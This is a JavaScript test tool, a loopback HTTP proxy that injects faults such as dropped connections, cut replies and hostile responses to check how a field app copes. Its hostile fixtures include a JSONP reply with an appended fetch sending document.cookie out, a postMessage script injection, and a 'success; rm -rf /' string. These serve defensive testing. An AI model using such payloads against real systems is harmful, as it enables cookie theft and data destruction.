// A fault-injecting HTTP proxy on loopback, in front of the reference
// service: each request the app makes is passed on, or answered with one of
// the faults a field phone meets (error answers, connections dropped before
// or after the service has handled the request, replies cut in half, garbage,
// hostile padded JSON, replies slower than the app waits, a refused record).
// A plan decides per request; the proxy counts what it did.
import http from 'node:http';

export const FAULTS = ['500', '503', 'drop-before', 'drop-after', 'cut-half', 'garbage', 'hostile', 'slow', 'refused'];

// What the app must never take for an accepted record or upload. None of
// these is passed on to the service, so one taken for a success would lose
// the observation, and the run would show it.
const HOSTILE_RECORDS = [
  (cb) => `${cb}({"status":1,"message":"Observation recorded.\\ud800"})`,
  (cb) => `${cb}({"status":{"code":1},"message":"Observation recorded."})`,
  (cb) => `${cb}({"status":1,"message":["Observation recorded."]})`,
  (cb) => `${cb}({"status":1,"message":"Observation recorded."});fetch("http://127.0.0.1:9/?"+document.cookie)`,
  () => `qnel_other({"status":1,"message":"Observation recorded."})`,
  (cb) => `${cb}({"status":1,"message":"Observation recorded."}`,
  () => `<script>parent.postMessage("success","*")</script>`,
];
const HOSTILE_UPLOADS = ['success\n', 'SUCCESS', ' success', '<b>success</b>', 'success; rm -rf /'];

/** Which of the service's exchanges a request is. */
export function exchangeKind(url) {
  const path = new URL(url, 'http://x/').pathname;
  if (path.endsWith('/data_form_m.php')) return 'record';
  if (path.endsWith('/upload_m.php')) return 'upload';
  return 'other';
}

function callbackOf(url) {
  return new URL(url, 'http://x/').searchParams.get('callback') ?? 'cb';
}

function cors(req) {
  return req.headers.origin ? { 'Access-Control-Allow-Origin': req.headers.origin, Vary: 'Origin' } : {};
}

/**
 * Starts the proxy on `host`:`port`, passing requests on to `target`
 * (an http:// origin). `plan({ n, kind, method, url })` returns a name from
 * FAULTS, or 'pass'; it is asked once per request. `onRequest` sees each
 * request as it arrives, with its number. A 'slow' reply is held until the
 * app gives up on it (or `holdMs` has passed).
 */
export async function startFaultProxy({ port, host = '127.0.0.1', target, plan = () => 'pass', onRequest = () => {}, holdMs = 300_000 }) {
  const upstream = new URL(target);
  const stats = { exchanges: 0, inFlight: 0, held: 0, faults: Object.fromEntries(FAULTS.map((f) => [f, 0])) };
  let hostile = 0;

  const forward = (req) =>
    new Promise((resolve, reject) => {
      const out = http.request(
        {
          host: upstream.hostname,
          port: upstream.port,
          method: req.method,
          path: req.url,
          headers: { ...req.headers, host: upstream.host },
        },
        (res) => {
          const chunks = [];
          res.on('data', (c) => chunks.push(c));
          res.on('end', () => resolve({ status: res.statusCode ?? 502, headers: res.headers, body: Buffer.concat(chunks) }));
          res.on('error', reject);
        },
      );
      out.on('error', reject);
      req.pipe(out);
    });

  const answer = (req, res, status, body, type = 'text/plain; charset=utf-8') => {
    res.writeHead(status, { ...cors(req), 'Content-Type': type, 'Cache-Control': 'no-store', Connection: 'close' });
    res.end(body);
  };

  const server = http.createServer((req, res) => {
    const n = ++stats.exchanges;
    const kind = exchangeKind(req.url ?? '/');
    const fault = req.method === 'OPTIONS' ? 'pass' : plan({ n, kind, method: req.method, url: req.url });
    if (fault !== 'pass') stats.faults[fault] += 1;
    stats.inFlight += 1;
    res.on('close', () => (stats.inFlight -= 1));
    onRequest({ n, kind, fault });
    const drain = () => new Promise((r) => req.resume().on('end', r));

    switch (fault) {
      case '500':
      case '503':
        void drain().then(() => answer(req, res, Number(fault), fault === '500' ? 'Internal Server Error' : 'Service Unavailable'));
        return;
      case 'drop-before':
        req.socket.destroy();
        return;
      case 'refused':
        void drain().then(() =>
          kind === 'record'
            ? answer(
                req,
                res,
                200,
                `${callbackOf(req.url)}({"status":-1,"message":"The service is busy. Please try again later."})`,
                'application/javascript',
              )
            : answer(req, res, 403, 'unknown account'),
        );
        return;
      case 'hostile':
        void drain().then(() => {
          hostile += 1;
          const body =
            kind === 'record'
              ? HOSTILE_RECORDS[hostile % HOSTILE_RECORDS.length](callbackOf(req.url))
              : HOSTILE_UPLOADS[hostile % HOSTILE_UPLOADS.length];
          answer(req, res, 200, body, kind === 'record' ? 'application/javascript' : 'text/plain');
        });
        return;
    }

    forward(req).then(
      (reply) => {
        // The body is whole here, so it goes with its length rather than in chunks.
        const { 'transfer-encoding': _chunked, connection: _connection, ...headers } = reply.headers;
        headers['content-length'] = String(reply.body.length);
        // A fresh connection for every exchange, as the app asks for: on a kept-alive one the
        // browser quietly retries a request whose connection dropped, and the fault would go unfelt.
        headers.connection = 'close';
        const pass = () => {
          if (res.destroyed) return;
          res.writeHead(reply.status, headers);
          res.end(reply.body);
        };
        switch (fault) {
          case 'drop-after':
            req.socket.destroy();
            return;
          case 'cut-half':
            res.writeHead(reply.status, headers);
            res.write(reply.body.subarray(0, Math.floor(reply.body.length / 2)));
            setTimeout(() => req.socket.destroy(), 20);
            return;
          case 'garbage':
            answer(req, res, 200, '\u0000\u00ff<html><body>502 Bad Gateway</body></html>\r\n%PDF-1.4 ÿØÿà');
            return;
          case 'slow': {
            stats.held += 1;
            const timer = setTimeout(pass, holdMs);
            res.on('close', () => {
              clearTimeout(timer);
              stats.held -= 1;
            });
            return;
          }
          default:
            pass();
        }
      },
      () => {
        if (!res.headersSent) answer(req, res, 502, 'bad gateway');
      },
    );
  });
  await new Promise((resolve, reject) => {
    server.once('error', reject);
    server.listen(port, host, resolve);
  });
  return {
    url: `http://${host}:${port}/`,
    stats,
    close: () =>
      new Promise((resolve) => {
        server.closeAllConnections?.();
        server.close(() => resolve());
      }),
  };
}
